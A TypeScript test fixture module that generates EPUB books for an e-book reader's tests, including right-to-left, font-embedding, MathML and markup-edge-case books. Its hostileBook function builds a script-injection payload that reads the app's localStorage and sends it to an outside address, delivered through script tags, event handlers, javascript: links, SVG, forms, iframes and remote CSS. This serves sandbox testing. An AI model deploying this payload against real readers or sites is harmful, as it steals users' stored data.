/**
 * Small EPUB files made in the tests, from text written for them: an EPUB 2 book with only an NCX
 * table of contents, a right-to-left book, a book with pictures and an embedded font, and a
 * hostile book that tries every way out of its page.
 */
import JSZip from 'jszip';
import fs from 'node:fs';
import { createRequire } from 'node:module';
import path from 'node:path';
import zlib from 'node:zlib';

export interface FixtureSection {
  id: string;
  title: string;
  /** The body's inner XHTML. */
  body: string;
  /** Extra head content (styles, meta elements). */
  head?: string;
  /** Out of the reading order (linear="no"). */
  nonLinear?: boolean;
  /** An id of the section's itemref. */
  itemrefId?: string;
}

export interface FixtureBook {
  version: '2.0' | '3.0';
  title: string;
  language: string;
  direction?: 'ltr' | 'rtl';
  /** A document type declaration of every section. */
  doctype?: string;
  sections: FixtureSection[];
  /** Further files below OEBPS/, with their media types. */
  resources?: { href: string; mediaType: string; data: Buffer | string }[];
}

/**
 * The ampersand has to go first: replaced later, it would turn the "&lt;" made from "<" into
 * "&amp;lt;". Apostrophes stay as they are, so escaped text fits element content and double-quoted
 * attributes only.
 */
const escape = (text: string) => text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');

function sectionPage(book: FixtureBook, section: FixtureSection): string {
  const dir = book.direction === 'rtl' ? ' dir="rtl"' : '';
  return `<?xml version="1.0" encoding="UTF-8"?>${book.doctype ? `\n${book.doctype}` : ''}
<html xmlns="http://www.w3.org/1999/xhtml" xmlns:epub="http://www.idpf.org/2007/ops" xml:lang="${book.language}" lang="${book.language}"${dir}>
<head><title>${escape(section.title)}</title>${section.head ?? ''}</head>
<body${dir}>
${section.body}
</body>
</html>
`;
}

/** Writes the book as an EPUB file: EPUB 2 books get an NCX only, EPUB 3 books a navigation document too. */
export async function buildEpub(book: FixtureBook): Promise<Buffer> {
  const zip = new JSZip();
  zip.file('mimetype', 'application/epub+zip', { compression: 'STORE' });
  zip.file(
    'META-INF/container.xml',
    `<?xml version="1.0"?>
<container version="1.0" xmlns="urn:oasis:names:tc:opendocument:xmlns:container">
  <rootfiles><rootfile full-path="OEBPS/content.opf" media-type="application/oebps-package+xml"/></rootfiles>
</container>`,
  );
  const manifest = ['<item id="ncx" href="toc.ncx" media-type="application/x-dtbncx+xml"/>'];
  const epub3 = book.version === '3.0';
  if (epub3) {
    manifest.push('<item id="nav" href="nav.xhtml" media-type="application/xhtml+xml" properties="nav"/>');
    const items = book.sections.map((section) => `<li><a href="${section.id}.xhtml">${escape(section.title)}</a></li>`).join('');
    zip.file('OEBPS/nav.xhtml', sectionPage(book, { id: 'nav', title: 'Contents', body: `<nav epub:type="toc"><ol>${items}</ol></nav>` }));
  }
  for (const section of book.sections) {
    zip.file(`OEBPS/${section.id}.xhtml`, sectionPage(book, section));
    manifest.push(`<item id="${section.id}" href="${section.id}.xhtml" media-type="application/xhtml+xml"/>`);
  }
  (book.resources ?? []).forEach((resource, index) => {
    zip.file(`OEBPS/${resource.href}`, resource.data);
    manifest.push(`<item id="res${index}" href="${resource.href}" media-type="${resource.mediaType}"/>`);
  });
  const navPoints = book.sections
    .map(
      (section, index) =>
        `<navPoint id="np${index + 1}" playOrder="${index + 1}"><navLabel><text>${escape(section.title)}</text></navLabel><content src="${section.id}.xhtml"/></navPoint>`,
    )
    .join('\n    ');
  zip.file(
    'OEBPS/toc.ncx',
    `<?xml version="1.0" encoding="UTF-8"?>
<ncx xmlns="http://www.daisy.org/z3986/2005/ncx/" version="2005-1">
  <head><meta name="dtb:uid" content="urn:fixture:${escape(book.title)}"/><meta name="dtb:depth" content="1"/></head>
  <docTitle><text>${escape(book.title)}</text></docTitle>
  <navMap>
    ${navPoints}
  </navMap>
</ncx>`,
  );
  const spineDirection = book.direction === 'rtl' ? ' page-progression-direction="rtl"' : '';
  zip.file(
    'OEBPS/content.opf',
    `<?xml version="1.0" encoding="UTF-8"?>
<package xmlns="http://www.idpf.org/2007/opf" version="${book.version}" unique-identifier="id">
  <metadata xmlns:dc="http://purl.org/dc/elements/1.1/">
    <dc:identifier id="id">urn:fixture:${escape(book.title)}</dc:identifier>
    <dc:title>${escape(book.title)}</dc:title>
    <dc:language>${book.language}</dc:language>
    ${epub3 ? '<meta property="dcterms:modified">2024-01-01T00:00:00Z</meta>' : ''}
  </metadata>
  <manifest>
    ${manifest.join('\n    ')}
  </manifest>
  <spine toc="ncx"${spineDirection}>
    ${book.sections
      .map((section) => `<itemref idref="${section.id}"${section.itemrefId ? ` id="${section.itemrefId}"` : ''}${section.nonLinear ? ' linear="no"' : ''}/>`)
      .join('\n    ')}
  </spine>
</package>`,
  );
  return zip.generateAsync({ type: 'nodebuffer', compression: 'DEFLATE' });
}

/** A PNG picture (8-bit RGB) of the given size, one buffer of width × 3 bytes per row. */
export function rgbPng(width: number, height: number, rows: Buffer[], level = zlib.constants.Z_DEFAULT_COMPRESSION): Buffer {
  // A PNG chunk is length, type, data and checksum. The length counts the data alone, while the
  // checksum covers type and data but not the length. The empty IEND chunk thus has length 0 and
  // takes 12 bytes.
  const chunk = (type: string, data: Buffer) => {
    const body = Buffer.concat([Buffer.from(type, 'ascii'), data]);
    const length = Buffer.alloc(4);
    length.writeUInt32BE(data.length);
    const crc = Buffer.alloc(4);
    crc.writeUInt32BE(zlib.crc32(body));
    return Buffer.concat([length, body, crc]);
  };
  const header = Buffer.alloc(13);
  header.writeUInt32BE(width, 0);
  header.writeUInt32BE(height, 4);
  header.set([8, 2, 0, 0, 0], 8);
  // PNG expects a filter byte before each row, 0 meaning unfiltered, and one compressed stream for
  // all rows. A row 300 pixels wide grows from 900 to 901 bytes here. The caller must pass exactly
  // `height` rows of width × 3 bytes.
  const pixels = zlib.deflateSync(Buffer.concat(rows.map((row) => Buffer.concat([Buffer.from([0]), row]))), { level });
  return Buffer.concat([Buffer.from([137, 80, 78, 71, 13, 10, 26, 10]), chunk('IHDR', header), chunk('IDAT', pixels), chunk('IEND', Buffer.alloc(0))]);
}

/** A plain-colour PNG picture of the given size. */
export function solidPng(width: number, height: number, rgb: [number, number, number]): Buffer {
  // The index modulo 3 repeats red, green, blue: a width of 2 gives r, g, b, r, g, b. One row
  // buffer can stand for all rows because rgbPng only copies from it.
  const row = Buffer.from(Array.from({ length: width * 3 }, (_, index) => rgb[index % 3]));
  return rgbPng(width, height, Array.from({ length: height }, () => row));
}

/** A real font file to embed: the icon font's regular face, packaged with the app. */
export function embeddableFont(): Buffer {
  // ES modules have no require of their own. Resolving the stylesheet finds the package wherever
  // it is installed, and the font is reached from the stylesheet's folder.
  const require = createRequire(import.meta.url);
  const css = require.resolve('@fortawesome/fontawesome-free/css/fontawesome.css');
  return fs.readFileSync(path.join(path.dirname(css), '..', 'webfonts', 'fa-regular-400.woff2'));
}

const STORY = [
  'The ferry left the harbour an hour before dawn, carrying nine passengers, a crate of oranges and the postmistress of the island.',
  'Nobody aboard spoke of the storm that had passed in the night, though every one of them had heard the shutters knocking.',
  'At the second bell the captain turned the wheel a quarter to the north and the lighthouse slid out from behind the headland.',
  'Marta counted the gulls on the railing, lost count at thirty and began again, because counting was better than worrying.',
  'The oranges smelled of a summer none of them had seen yet, and the postmistress guarded the crate as if it held letters.',
];

/**
 * Cycles through the sentences from `offset` on: a count of 3 with offset 4 gives the fifth, first
 * and second. The text is the same on each run. The offset must not be negative, as the remainder
 * would be negative too and find no sentence.
 */
export function storyParagraphs(count: number, offset = 0): string {
  return Array.from({ length: count }, (_, index) => `<p>${escape(STORY[(index + offset) % STORY.length])}</p>`).join('\n');
}

/**
 * Version 2.0 makes buildEpub leave out the navigation document, so the NCX is the only source for
 * the table of contents. The offset of 2 starts the second chapter on the third sentence.
 */
export function epub2NcxOnlyBook(): Promise<Buffer> {
  return buildEpub({
    version: '2.0',
    title: 'The Island Ferry',
    language: 'en',
    sections: [
      { id: 'harbour', title: 'The Harbour', body: `<h1>The Harbour</h1>\n${storyParagraphs(24)}` },
      { id: 'crossing', title: 'The Crossing', body: `<h1>The Crossing</h1>\n${storyParagraphs(24, 2)}` },
    ],
  });
}

const RTL_STORY = [
  'خرج الصياد إلى البحر قبل الفجر، وكان القارب صغيرًا والريح هادئة، فغنّى لنفسه أغنية قديمة تعلّمها من جدّه.',
  'وعندما طلعت الشمس رأى طيور النورس تدور فوق الماء، فعرف أن السمك قريب، وألقى شبكته بصبر.',
  'عاد في المساء ومعه سلة من السمك الفضي، ووقف أهل القرية على الشاطئ ينتظرونه كما يفعلون كل يوم.',
];

export function rightToLeftBook(): Promise<Buffer> {
  // The sentences go in unescaped, so any added to the list must be free of markup characters.
  // Thirty paragraphs repeat the three sentences ten times.
  const paragraphs = (count: number) => Array.from({ length: count }, (_, index) => `<p>${RTL_STORY[index % RTL_STORY.length]}</p>`).join('\n');
  return buildEpub({
    version: '3.0',
    title: 'الصياد والبحر',
    language: 'ar',
    direction: 'rtl',
    sections: [
      { id: 'dawn', title: 'الفجر', body: `<h1>الفجر</h1>\n${paragraphs(30)}` },
      { id: 'evening', title: 'المساء', body: `<h1>المساء</h1>\n${paragraphs(30)}` },
    ],
  });
}

export function picturesAndFontBook(): Promise<Buffer> {
  // The font address is relative to the section page, which lies directly in OEBPS, so it must
  // match the href in the resources below; the same holds for the two pictures. Both sections use
  // the face for their headings.
  const style = `<style>@font-face { font-family: "Ferry Face"; src: url("fonts/face.woff2") format("woff2"); }
h1 { font-family: "Ferry Face", serif; } img { display: block; max-width: 100%; }</style>`;
  return buildEpub({
    version: '3.0',
    title: 'Pictures of the Island',
    language: 'en',
    sections: [
      {
        id: 'plates',
        title: 'Plates',
        head: style,
        body: `<h1>Plates</h1>\n<img src="images/sea.png" alt="The sea at dawn"/>\n${storyParagraphs(6)}\n<img src="images/sand.png" alt="The beach"/>\n${storyParagraphs(20, 1)}`,
      },
      { id: 'notes', title: 'Notes', head: style, body: `<h1>Notes</h1>\n${storyParagraphs(20, 3)}` },
    ],
    resources: [
      { href: 'images/sea.png', mediaType: 'image/png', data: solidPng(300, 160, [40, 90, 160]) },
      { href: 'images/sand.png', mediaType: 'image/png', data: solidPng(300, 120, [220, 190, 120]) },
      { href: 'fonts/face.woff2', mediaType: 'font/woff2', data: embeddableFont() },
    ],
  });
}

/**
 * A book that tries to run scripts, leave for another origin and read the app's storage. Every
 * address of `outside` (another origin) and `probe` (a path of the app's own origin) that a
 * request reaches shows the attempt got out.
 */
export function hostileBook(outside: string, probe: string): Promise<Buffer> {
  // The address requested tells how far the script came: /stolen when it could read the storage,
  // /script-ran when that threw. The attribute on the body shows inside the document that it ran,
  // even if no request gets out. The code goes raw into script elements of an XHTML page, so it
  // must contain no "<" or "&".
  const steal = `try { var s = JSON.stringify(Object.assign({}, parent.parent.localStorage)); new Image().src = '${outside}/stolen?s=' + encodeURIComponent(s); } catch (e) { new Image().src = '${outside}/script-ran'; } document.body.setAttribute('data-script-ran', 'yes'); parent.postMessage({ type: 'touchStart' }, '*');`;
  // The attempts mostly have addresses of their own, so a request received points to the element
  // behind it. Some need a trigger: the onerror code runs only once the picture fails to load, and
  // the handler, the link and the form wait for a press.
  const body = `<h1>An Ordinary Chapter</h1>
<p id="first">This chapter looks ordinary and reads ordinary, which is how it hopes to get past the door.</p>
<script type="text/javascript">${steal}</script>
<p><img src="${outside}/remote-image.png" alt="remote" onerror="${steal.replace(/"/g, '&quot;')}"/></p>
<p><img src="${probe}/relative-image.png" alt="probe"/></p>
<p onclick="${steal.replace(/"/g, '&quot;')}">A paragraph with a handler.</p>
<p><a id="js-link" href="javascript:${encodeURIComponent(steal)}">A link that runs code</a></p>
<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40"><script type="text/javascript">${steal}</script><circle cx="20" cy="20" r="10" fill="red"/></svg>
<form action="${outside}/form" method="post"><input name="q" value="x"/><button id="submit" type="submit">Send</button></form>
<iframe src="${outside}/frame.html" width="100" height="40"></iframe>
<p class="remote-font">Text in a remote font, over a remote background.</p>
${storyParagraphs(16)}`;
  // The class .remote-font is worn by a paragraph of the body, because browsers fetch a font or a
  // background only when something on the page uses it.
  const head = `<meta http-equiv="refresh" content="0; url=${outside}/refresh"/>
<link rel="stylesheet" href="${outside}/remote.css"/>
<style>@font-face { font-family: "Far"; src: url("${outside}/remote-font.woff2"); }
.remote-font { font-family: "Far"; background-image: url("${outside}/remote-background.png"); }
@import url("${outside}/imported.css");</style>`;
  // The second section carries none of the attempts, only plain story text.
  return buildEpub({
    version: '3.0',
    title: 'A Hostile Book',
    language: 'en',
    sections: [
      { id: 'hostile', title: 'An Ordinary Chapter', head, body },
      { id: 'after', title: 'Afterwards', body: `<h1>Afterwards</h1>\n${storyParagraphs(10)}` },
    ],
  });
}

const MATHML = 'xmlns="http://www.w3.org/1998/Math/MathML"';

/** A displayed formula in MathML, numbered so that no two are alike. */
function formula(index: number): string {
  return `<math ${MATHML} display="block" id="eq${index}"><mrow><mi>f</mi><mo>(</mo><mi>x</mi><mo>)</mo><mo>=</mo><mfrac><mrow><msup><mi>x</mi><mn>${(index % 7) + 2}</mn></msup><mo>&#x2212;</mo><mn>${index}</mn></mrow><mrow><msqrt><mi>x</mi><mo>+</mo><mn>1</mn></msqrt></mrow></mfrac><mo>+</mo><munderover><mo>&#x2211;</mo><mrow><mi>k</mi><mo>=</mo><mn>0</mn></mrow><mi>n</mi></munderover><msub><mi>a</mi><mi>k</mi></msub></mrow></math>`;
}

const LESSON = [
  'A function is continuous at a point when its value there equals the limit of its values nearby,',
  'and the derivative measures how quickly those values change as the argument moves.',
  'Integrals collect the small changes back into a whole, so that the area under a curve',
  'becomes the difference of an antiderivative taken at the two ends of the interval.',
];

/** Textbook prose of about `bytes` bytes: paragraphs with inline and displayed MathML, some with ids. */
function textbookText(bytes: number, seed: number): string {
  const parts: string[] = [];
  let size = 0;
  for (let index = 0; size < bytes; index++) {
    const sentence = LESSON[(index + seed) % LESSON.length];
    const inline = `<math ${MATHML}><msup><mi>e</mi><mrow><mi>i</mi><mn>${index}</mn></mrow></msup></math>`;
    const part =
      index % 5 === 4
        ? `<div class="equation">${formula(seed * 100000 + index)}</div>`
        : `<p${index % 3 === 0 ? ` id="p${seed}-${index}"` : ''}>${sentence} Take ${inline} for step ${index}; then <em>f</em> &amp; <strong>g</strong> agree.</p>`;
    parts.push(part);
    size += part.length + 1;
  }
  return parts.join('\n');
}

/**
 * A textbook shaped like those whose chapters block a page: `sections` sections of about
 * `smallBytes` of XHTML each, with MathML, and the sections of `big` about `bigBytes` each.
 */
export function bigChapterTextbook(options: { sections: number; big: readonly number[]; bigBytes: number; smallBytes: number }): Promise<Buffer> {
  return buildEpub({
    version: '3.0',
    title: 'Calculus with Worked Examples',
    language: 'en',
    sections: Array.from({ length: options.sections }, (_, index) => ({
      id: `chapter${index + 1}`,
      title: `Chapter ${index + 1}`,
      body: `<section id="s${index + 1}"><h1>Chapter ${index + 1}</h1>\n${textbookText(options.big.includes(index) ? options.bigBytes : options.smallBytes, index)}</section>`,
    })),
  });
}

/** The full-size shape: 90 sections, six of them 1.5 MB. */
export function fullSizeTextbook(): Promise<Buffer> {
  return bigChapterTextbook({ sections: 90, big: [3, 17, 31, 46, 60, 75], bigBytes: 1.5e6, smallBytes: 40e3 });
}

/**
 * A book of the XML that a section may hold around its text: comments, CDATA sections and
 * processing instructions between text, entities, text of white space or no-break spaces only,
 * ids on elements, a text longer than several locations and one longer than 65,536 characters,
 * text straight in the body, a section out of the reading order and an itemref with an id of its own.
 */
export function markupVarietyBook(): Promise<Buffer> {
  const long = Array.from({ length: 40 }, (_, index) => STORY[index % STORY.length]).join(' ');
  return buildEpub({
    version: '3.0',
    title: 'Odd Corners of Markup',
    language: 'en',
    sections: [
      {
        id: 'corners',
        title: 'Corners',
        body: `Text straight in the body, before any element.
<h1 id="top">Corners</h1>
<p>Before a comment<!-- a remark -->after it, and <![CDATA[inside <character> data]]> after that.</p>
<p>&amp; &lt;tags&gt; &#x2014; &#169; and a processing instruction<?page-break here?>between.</p>
<p>&#160;</p>
<p>   </p>
<div id="chap07"><p id="para-12">${long}</p><p><span>one</span><span> </span><span>two</span>${storyParagraphs(1)}</p></div>
<math xmlns="http://www.w3.org/1998/Math/MathML" id="m1"><mi>x</mi><mo>=</mo><mn>42</mn></math>
${storyParagraphs(12, 1)}
Closing text in the body.`,
      },
      { id: 'aside', title: 'Aside', body: `<p>${long}</p>`, nonLinear: true },
      { id: 'tail', title: 'Tail', itemrefId: 'tail-ref', body: `<h1>Tail</h1>\n${storyParagraphs(20, 2)}` },
      // one text of more than 65,536 characters, which an HTML parser would split
      { id: 'endless', title: 'Endless', body: `<p>${Array.from({ length: 600 }, (_, index) => STORY[index % STORY.length]).join(' ')}</p>` },
    ],
  });
}

/**
 * A book of the older kind that declares the XHTML 1.1 document type and uses its named entities
 * (&nbsp;, &mdash;, &eacute;), which browsers resolve for that document type and a plain XML
 * parser refuses.
 */
export function namedEntitiesBook(): Promise<Buffer> {
  const paragraphs = (count: number, offset: number) =>
    Array.from({ length: count }, (_, index) => `<p>${escape(STORY[(index + offset) % STORY.length])}&nbsp;&mdash; caf&eacute; ${index}.</p>`).join('\n');
  return buildEpub({
    version: '2.0',
    title: 'The Café on the Quay',
    language: 'en',
    doctype: '<!DOCTYPE html PUBLIC "-//W3C//DTD XHTML 1.1//EN" "http://www.w3.org/TR/xhtml11/DTD/xhtml11.dtd">',
    sections: [
      { id: 'quay', title: 'The Quay', body: `<h1>The Quay</h1>\n${paragraphs(30, 0)}` },
      { id: 'cafe', title: 'The Cafe', body: `<h1>The Cafe</h1>\n${paragraphs(30, 2)}` },
    ],
  });
}
